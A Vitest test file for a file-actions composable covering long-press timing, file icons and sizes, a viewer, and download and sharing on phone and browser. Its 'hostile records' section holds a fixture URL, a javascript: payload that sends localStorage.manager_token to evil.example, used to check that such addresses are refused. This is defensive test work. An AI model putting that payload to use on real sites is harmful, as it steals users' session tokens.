import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { BACKEND_URL } from '@/config'
import { simulateNative } from '@/test/native'
import { formatFileSize, getFileColorClass, getFileIcon, getFileType, getFileUrl, useFileActions, type FileRecord } from './useFileActions'

/**
 * Lifted together with the mock factories that read it. The address `download` gives back depends
 * on the folder, so a case can tell a cached copy from a saved one.
 */
const platform = vi.hoisted(() => ({
  impact: vi.fn(async (_style?: string) => undefined),
  download: vi.fn(async (_url: string, _name: string, folder: string) => (folder === 'cache' ? 'file:///cache/x' : 'file:///docs/x')),
  downloadUrlInBrowser: vi.fn((_url: string, _name: string) => undefined),
  canShare: vi.fn(async () => false),
  share: vi.fn(async (_o: unknown) => undefined),
}))
vi.mock('@/platform/haptics', () => ({ haptics: { impact: platform.impact } }))
vi.mock('@/platform/files', () => ({ files: { download: platform.download, downloadUrlInBrowser: platform.downloadUrlInBrowser } }))
vi.mock('@/platform/share', () => ({ share: { canShare: platform.canShare, share: platform.share } }))

const pdf: FileRecord = { id: 1, name: 'nota.pdf', url: 'https://files.example/nota.pdf' }
/**
 * The least a touch event needs here: one finger with its screen position.
 */
const touch = (x: number, y: number) => ({ touches: [{ screenX: x, screenY: y }] })

let alerts: string[]
beforeEach(() => {
  vi.useFakeTimers({ now: new Date(2026, 0, 28, 10) })
  alerts = []
  vi.stubGlobal('alert', (m?: unknown) => void alerts.push(String(m)))
  vi.spyOn(console, 'error').mockImplementation(() => undefined)
  vi.spyOn(console, 'log').mockImplementation(() => undefined)
  vi.stubGlobal(
    'fetch',
    vi.fn(async () => new Response(new Blob(['%PDF']), { status: 200 })),
  )
  Object.values(platform).forEach((f) => f.mockClear())
})
afterEach(() => {
  vi.useRealTimers()
  vi.unstubAllGlobals()
})

describe('long press', () => {
  // Three stages of one press. At 80 ms nothing shows yet; at 300 ms the file is marked as pressed
  // with a light tap; at 600 ms the menu is open, a medium tap has followed and the pressed mark
  // is gone again. With the movement cases below, the mark falls between 80 and 150 ms and the
  // menu between 300 and 550 ms.
  it.each([
    [80, { pressedBeforeLift: false, menu: false, haptics: [], blocked: false }],
    [300, { pressedBeforeLift: true, menu: false, haptics: ['light'], blocked: false }],
    [600, { pressedBeforeLift: false, menu: true, haptics: ['light', 'medium'], blocked: true }],
  ])('held %i ms on a phone', (holdMs, expected) => {
    simulateNative('android')
    const fa = useFileActions()
    fa.onTouchStart(pdf, touch(100, 100))
    vi.advanceTimersByTime(holdMs)
    // Has to be read before the lift, which clears the mark whatever the length of the press.
    expect(fa.pressingFile.value !== null).toBe(expected.pressedBeforeLift)
    fa.onTouchEnd()
    expect(fa.pressingFile.value).toBeNull()
    expect(fa.showFileMenu.value).toBe(expected.menu)
    expect(platform.impact.mock.calls.map((c) => c[0])).toEqual(expected.haptics)
    expect(fa.shouldBlockClick()).toBe(expected.blocked)
    // Asking uses the block up: the second answer is false even after a long press, so one press
    // cannot block two clicks.
    expect(fa.shouldBlockClick()).toBe(false)
    if (expected.menu) expect(fa.selectedFile.value).toEqual(pdf)
  })

  it('asks for no haptics in the browser', () => {
    const fa = useFileActions()
    fa.onTouchStart(pdf, touch(0, 0))
    vi.advanceTimersByTime(600)
    expect(fa.showFileMenu.value).toBe(true)
    expect(platform.impact).not.toHaveBeenCalled()
  })

  // Ten pixels on either axis still count as a resting finger and eleven do not. The sign is
  // ignored, so -11 cancels just as 11 does.
  it.each([
    [10, 0, true],
    [0, -10, true],
    [11, 0, false],
    [0, 11, false],
    [-11, 3, false],
  ])('a finger moved by (%i, %i) px keeps the press: %s', (dx, dy, kept) => {
    const fa = useFileActions()
    fa.onTouchStart(pdf, touch(200, 300))
    // Long enough for the pressed mark to show, so a null after the move means that the move
    // cancelled it.
    vi.advanceTimersByTime(150)
    fa.onTouchMove(touch(200 + dx, 300 + dy))
    expect(fa.pressingFile.value !== null).toBe(kept)
    // 150 + 400 = 550 ms in total, enough for a kept press to open the menu; a cancelled one must
    // stay closed.
    vi.advanceTimersByTime(400)
    expect(fa.showFileMenu.value).toBe(kept)
  })

  it('a new touch start clears a fired press that no click consumed', () => {
    const fa = useFileActions()
    fa.onTouchStart(pdf, touch(0, 0))
    vi.advanceTimersByTime(600)
    // The first press fired and never lifted. The second lifts at once, so a block still standing
    // at the end could only be left over from the first.
    fa.onTouchStart(pdf, touch(0, 0))
    fa.onTouchEnd()
    expect(fa.shouldBlockClick()).toBe(false)
  })
})

describe('the click that ends a long press', () => {
  // The menu opens under the finger; the lift's click must not run one of its actions.
  function menuItem() {
    const button = document.createElement('button')
    const taps = vi.fn()
    button.addEventListener('click', taps)
    // Attached to the page so that its click travels through the window and document, where a
    // click can be caught before it reaches the button.
    document.body.appendChild(button)
    return { button, taps }
  }
  beforeEach(() => {
    // presses of earlier cases that never lifted leave their guard armed until a new touch
    window.dispatchEvent(new Event('touchstart'))
  })
  afterEach(() => {
    document.body.innerHTML = ''
  })

  it('is swallowed wherever it lands, once; the next tap works', () => {
    const fa = useFileActions()
    const { button, taps } = menuItem()
    fa.onTouchStart(pdf, touch(0, 0))
    // The menu opens during the hold, so the click that follows the lift lands on whatever is now
    // under the finger.
    vi.advanceTimersByTime(700)
    fa.onTouchEnd()
    button.click()
    expect(taps).not.toHaveBeenCalled()
    expect(fa.showFileMenu.value).toBe(true)
    // The swallowed click has used up the block as well, so a file row that asks afterwards is not
    // blocked by the same press.
    expect(fa.shouldBlockClick()).toBe(false)
    button.click()
    expect(taps).toHaveBeenCalledTimes(1)
  })

  // Three ways for the guard to be off: the press never fired, 800 ms went by after the lift, or a
  // new touch began. Without the last two, a press whose click never came would eat a later,
  // unrelated tap.
  it.each([
    ['a short press', 300, () => undefined],
    ['a click long after the lift', 600, () => vi.advanceTimersByTime(800)],
    ['a new touch before the click', 600, () => window.dispatchEvent(new Event('touchstart'))],
  ])('is not swallowed after %s', (_name, holdMs, between) => {
    const fa = useFileActions()
    const { button, taps } = menuItem()
    fa.onTouchStart(pdf, touch(0, 0))
    vi.advanceTimersByTime(holdMs)
    fa.onTouchEnd()
    // Runs between lift and click, the only stretch in which these cases differ once the hold is
    // over.
    between()
    button.click()
    expect(taps).toHaveBeenCalledTimes(1)
  })
})

describe('types, icons and addresses', () => {
  // Icon and colour follow the extension, taken from the field or from the end of the name, in any
  // letter case. The label uses the extension too, but falls back to the MIME type: "foto" with
  // image/png keeps the default icon and is still labelled "Imagem". Where the two disagree, as in
  // the XLSX row, the extension wins.
  it.each<[FileRecord, string, string, string]>([
    [{ id: 1, extension: 'pdf' }, 'mdi-file-pdf-box', 'file-pdf', 'PDF'],
    [{ id: 2, name: 'Contrato.final.DOCX' }, 'mdi-file-word', 'file-word', 'DOCX'],
    [{ id: 3, name: 'foto', mime_type: 'image/png' }, 'mdi-file-document', 'file-default', 'Imagem'],
    [{ id: 4, name: 'mapa.JPEG' }, 'mdi-file-image', 'file-image', 'JPEG'],
    [{ id: 5, extension: 'XLSX', mime_type: 'application/pdf' }, 'mdi-file-excel', 'file-excel', 'XLSX'],
    [{ id: 6, name: 'planilha', mime_type: 'application/vnd.ms-excel' }, 'mdi-file-document', 'file-default', 'Excel'],
    [{ id: 7, name: 'leia.txt', mime_type: 'text/plain' }, 'mdi-file-document', 'file-default', 'TXT'],
    [{ id: 8 }, 'mdi-file-document', 'file-default', 'Documento'],
  ])('%j', (file, icon, color, label) => {
    expect([getFileIcon(file), getFileColorClass(file), getFileType(file)]).toEqual([icon, color, label])
  })

  // A full `url` wins over `path`; a path is put behind the backend's /view/ as it stands, with
  // its space unencoded.
  it.each<[FileRecord | null, string | null]>([
    [{ id: 1, url: 'https://x/a.pdf', path: 'docs/a.pdf' }, 'https://x/a.pdf'],
    [{ id: 2, path: 'docs/a b.pdf' }, `${BACKEND_URL}/view/docs/a b.pdf`],
    [{ id: 3 }, null],
    [null, null],
  ])('address of %j', (file, url) => {
    expect(getFileUrl(file)).toBe(url)
  })

  // Steps of 1024, so 1536 bytes are 1.5 KB. A missing size and zero both give an empty text, and
  // GB is the largest unit, so 4096 GB does not turn into TB.
  it.each([
    [undefined, ''],
    [0, ''],
    [500, '500.0 B'],
    [1536, '1.5 KB'],
    [5 * 1024 * 1024, '5.0 MB'],
    [3 * 1024 ** 3, '3.0 GB'],
    [4096 * 1024 ** 3, '4096.0 GB'],
  ])('size %s', (bytes, text) => {
    expect(formatFileSize(bytes)).toBe(text)
  })
})

describe('viewer', () => {
  it('opens the file with its name as title, keeping the selection; outside the app it closes the viewer', () => {
    const fa = useFileActions()
    fa.selectedFile.value = pdf
    fa.showFileMenu.value = true
    fa.openFile()
    expect([fa.showFileMenu.value, fa.showFileViewer.value, fa.viewerUrl.value, fa.viewerTitle.value]).toEqual([
      false,
      true,
      pdf.url,
      'nota.pdf',
    ])
    expect(fa.selectedFile.value).toEqual(pdf)

    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined)
    fa.openFileExternal()
    const link = click.mock.contexts[0] as HTMLAnchorElement
    expect([link.href, link.target, link.rel]).toEqual([pdf.url, '_blank', 'noopener noreferrer'])
    expect([fa.showFileViewer.value, fa.viewerUrl.value, fa.viewerTitle.value]).toEqual([false, '', ''])
    vi.advanceTimersByTime(100)
    expect(link.isConnected).toBe(false)
  })

  it('a file without an address opens nothing', () => {
    const fa = useFileActions()
    fa.openFile({ id: 9, name: 'sem.pdf' })
    expect(fa.showFileViewer.value).toBe(false)
  })

  it.each<[string, boolean, boolean, { offline: boolean; url: string; failedOffline: boolean }]>([
    ['online', true, false, { offline: false, url: pdf.url as string, failedOffline: false }],
    ['without a connection: it says so instead of loading', false, false, { offline: true, url: '', failedOffline: true }],
    [
      'online, the list being a copy the server did not confirm',
      true,
      true,
      { offline: false, url: pdf.url as string, failedOffline: true },
    ],
  ])('opened %s', (_case, online, unreachable, shown) => {
    const onLine = vi.spyOn(navigator, 'onLine', 'get').mockReturnValue(online)
    const fa = useFileActions({ serverUnreachable: () => unreachable })
    fa.openFile(pdf)
    expect({ offline: fa.viewerOffline.value, url: fa.viewerUrl.value, failedOffline: fa.isOffline() }).toEqual(shown)
    expect(fa.showFileViewer.value).toBe(true)
    fa.closeFileViewer()
    expect(fa.viewerOffline.value).toBe(false)
    onLine.mockRestore()
  })
})

describe('download and share', () => {
  it('on a phone saves into Documents under "arquivo_" and the time when the file has no name', async () => {
    simulateNative('ios')
    const fa = useFileActions()
    await fa.downloadFile({ id: 1, path: 'x/1' })
    // The address is left out of the comparison; only the name and the folder matter here. The
    // name ends in .pdf although neither the record nor its path has an extension.
    expect(platform.download.mock.calls[0].slice(1)).toEqual([`arquivo_${Date.now()}.pdf`, 'documents'])
    expect(alerts).toEqual([`Arquivo salvo em Documentos: arquivo_${Date.now()}.pdf`])
    // The busy flag must drop once the download is over, or the screen would go on showing it as
    // running.
    expect(fa.isDownloading.value).toBe(false)
  })

  it.each([
    ['download', (fa: ReturnType<typeof useFileActions>) => fa.downloadFile({ id: 1 }), 'Erro ao baixar arquivo. Tente novamente.'],
    ['share', (fa: ReturnType<typeof useFileActions>) => fa.shareFile({ id: 1 }), 'Erro ao compartilhar: URL do arquivo nao encontrada'],
    [
      'WhatsApp',
      (fa: ReturnType<typeof useFileActions>) => fa.shareViaWhatsApp({ id: 1 }),
      'Erro ao compartilhar: URL do arquivo nao encontrada',
    ],
  ])('%s of a file without an address says so', async (_name, run, alert) => {
    await run(useFileActions())
    expect(alerts).toEqual([alert])
  })

  it.each([
    ['shareFile', 'Compartilhar arquivo'],
    ['shareViaWhatsApp', 'Compartilhar no WhatsApp'],
  ] as const)('%s on a phone shares the cached copy through the system sheet', async (op, dialogTitle) => {
    // On a phone both operations take the same road and differ in the sheet's title alone.
    simulateNative('android')
    await useFileActions()[op](pdf)
    // The file goes to the cache folder, not to Documents, and the address that comes back is what
    // the sheet receives below.
    expect(platform.download.mock.calls[0]).toEqual([pdf.url, 'nota.pdf', 'cache'])
    expect(platform.share).toHaveBeenCalledWith({ title: 'nota.pdf', files: ['file:///cache/x'], dialogTitle })
  })

  // Both spellings, "canceled" and "cancelled", have to be recognised, since closing the sheet is
  // a choice and not an error.
  it.each(['Share canceled', 'User cancelled the share'])('a dismissed share sheet ("%s") shows nothing', async (text) => {
    simulateNative('ios')
    platform.share.mockRejectedValueOnce(new Error(text))
    await useFileActions().shareFile(pdf)
    expect(alerts).toEqual([])
  })

  it('a share failure shows its message', async () => {
    simulateNative('ios')
    // A text that does not speak of cancelling is passed on to the user after the fixed prefix.
    platform.share.mockRejectedValueOnce(new Error('sem espaço'))
    await useFileActions().shareFile(pdf)
    expect(alerts).toEqual(['Erro ao compartilhar: sem espaço'])
  })

  it('in a browser without web sharing copies the address and says so', async () => {
    const writeText = vi.fn(async () => undefined)
    // canShare answers false by default here, so the clipboard is the way left.
    vi.stubGlobal('navigator', { ...navigator, clipboard: { writeText } })
    await useFileActions().shareFile(pdf)
    expect(writeText).toHaveBeenCalledWith(pdf.url)
    expect(alerts).toEqual(['Link copiado para a area de transferencia!'])
  })

  it('in a browser with web sharing shares name, text and link', async () => {
    // Holds for a single call, so the next case is back to a browser without web sharing.
    platform.canShare.mockResolvedValueOnce(true)
    vi.stubGlobal('navigator', { ...navigator, share: vi.fn() })
    await useFileActions().shareFile(pdf)
    // The browser is given the link, not a downloaded copy as on a phone.
    expect(platform.share).toHaveBeenCalledWith({ title: 'nota.pdf', text: 'Compartilhando: nota.pdf', url: pdf.url })
  })

  it('WhatsApp in a browser opens the click-to-chat link with name and address', async () => {
    const open = vi.spyOn(window, 'open').mockImplementation(() => null)
    await useFileActions().shareViaWhatsApp(pdf)
    // Name and address are encoded as one value, so the colons, slashes and the space stay inside
    // the `text` parameter.
    expect(open.mock.calls[0][0]).toBe(`https://wa.me/?text=${encodeURIComponent('nota.pdf: https://files.example/nota.pdf')}`)
  })
})

describe('hostile records', () => {
  // The name looks like an ordinary PDF, so the refusal has to come from the address's scheme.
  const script: FileRecord = { id: 66, name: 'nota.pdf', url: 'javascript:fetch("https://evil.example/?t="+localStorage.manager_token)' }
  // An SVG can carry scripts, and this one has just a path, so its address lies on the backend.
  const svg: FileRecord = { id: 67, name: 'logo.svg', path: 'uploads/logo.svg', mime_type: 'image/svg+xml' }

  it('a refused address opens nothing and says so', () => {
    const fa = useFileActions()
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined)
    fa.openFile(script)
    fa.openFileExternal(script)
    expect([fa.showFileViewer.value, fa.viewerUrl.value]).toEqual([false, ''])
    expect(click).not.toHaveBeenCalled()
    // Two messages, one for each attempt: the viewer and the outside link each check the address
    // themselves.
    expect(alerts).toEqual(['URL do arquivo nao encontrada', 'URL do arquivo nao encontrada'])
  })

  it.each([
    ['download', (fa: FileActionsOf) => fa.downloadFile(script), 'Erro ao baixar arquivo. Tente novamente.'],
    ['share', (fa: FileActionsOf) => fa.shareFile(script), 'Erro ao compartilhar: URL do arquivo nao encontrada'],
    ['WhatsApp', (fa: FileActionsOf) => fa.shareViaWhatsApp(script), 'Erro ao compartilhar: URL do arquivo nao encontrada'],
  ])('%s never hands a refused address on', async (_name, run, alert) => {
    const writeText = vi.fn(async () => undefined)
    // Clipboard and window.open are replaced so that a hand-over through either would be counted
    // below.
    vi.stubGlobal('navigator', { ...navigator, clipboard: { writeText } })
    const open = vi.spyOn(window, 'open').mockImplementation(() => null)
    await run(useFileActions())
    // Four ways out of the page, each of which must have stayed unused: clipboard, new window,
    // share sheet and browser download.
    expect([writeText, open, platform.share, platform.downloadUrlInBrowser].map((f) => f.mock.calls.length)).toEqual([0, 0, 0, 0])
    expect(alerts).toEqual([alert])
  })

  it('the viewer tells a picture and a PDF from a file it must not draw', () => {
    const fa = useFileActions()
    fa.openFile(svg)
    // Its MIME type starts with image/, yet it must not count as a picture to be drawn.
    expect(fa.viewerKind.value).toBe('other')
    fa.openFile({ id: 1, name: 'foto.png', path: 'a/foto.png' })
    // A PNG is recognised by its name, with no MIME type on the record.
    expect(fa.viewerKind.value).toBe('image')
    fa.closeFileViewer()
    // Closing forgets the file, and the kind falls back to "other", so nothing of the last file is
    // left to draw.
    expect([fa.viewerFile.value, fa.viewerKind.value]).toEqual([null, 'other'])
  })

  it('outside the app, an active file of the app origin is saved, not opened', async () => {
    const fa = useFileActions()
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined)
    fa.openFile(svg)
    fa.openFileExternal()
    // openFileExternal is not awaited, so pending timers and promises are run out before the
    // checks.
    await vi.runAllTimersAsync()
    expect(click).not.toHaveBeenCalled()
    // The save gets the full backend address along with the record's own name.
    expect(platform.downloadUrlInBrowser).toHaveBeenCalledWith(`${BACKEND_URL}/view/uploads/logo.svg`, 'logo.svg')
    expect(fa.showFileViewer.value).toBe(false)
  })
})

/**
 * Types are resolved before the code runs, so the cases above may use this one ahead of its
 * declaration.
 */
type FileActionsOf = ReturnType<typeof useFileActions>
